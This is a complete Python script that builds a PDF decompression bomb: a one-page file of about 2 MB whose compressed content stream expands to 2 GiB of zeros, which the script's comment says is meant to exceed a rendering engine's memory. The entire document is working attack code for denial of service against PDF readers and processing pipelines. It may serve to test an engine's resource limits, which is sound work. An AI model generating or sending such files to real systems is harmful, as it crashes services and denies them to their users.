# Writes a one-page PDF whose content stream inflates to SIZE bytes of zeros
# (default 2 GiB, past what the engine's memory can hold), about 2 MB on
# disk. One compressed 16 MiB run of zeros is repeated, so that making it
# takes no time.
# Usage: python3 make-bomb.py OUT.pdf [SIZE]
import struct
import sys
import zlib

size = int(sys.argv[2]) if len(sys.argv) > 2 else 2 << 30
run = 1 << 24
c = zlib.compressobj(9, zlib.DEFLATED, -15)
piece = c.compress(bytes(run)) + c.flush(zlib.Z_FULL_FLUSH)
# zlib header, the runs, the last block, the Adler-32 of SIZE zeros.
data = b"\x78\xda" + piece * (size // run) + c.flush(zlib.Z_FINISH) + struct.pack(">I", (size % 65521) << 16 | 1)
objs = [
    b"<< /Type /Catalog /Pages 2 0 R >>",
    b"<< /Type /Pages /Kids [3 0 R] /Count 1 >>",
    b"<< /Type /Page /Parent 2 0 R /MediaBox [0 0 200 200] /Contents 4 0 R >>",
    b"<< /Length %d /Filter /FlateDecode >>\nstream\n" % len(data) + data + b"\nendstream",
]
out = bytearray(b"%PDF-1.4\n")
offsets = []
for i, o in enumerate(objs, 1):
    offsets.append(len(out))
    out += b"%d 0 obj\n" % i + o + b"\nendobj\n"
xref = len(out)
out += b"xref\n0 %d\n0000000000 65535 f \n" % (len(objs) + 1)
out += b"".join(b"%010d 00000 n \n" % o for o in offsets)
out += b"trailer\n<< /Size %d /Root 1 0 R >>\nstartxref\n%d\n%%%%EOF\n" % (len(objs) + 1, xref)
with open(sys.argv[1], "wb") as f:
    f.write(out)
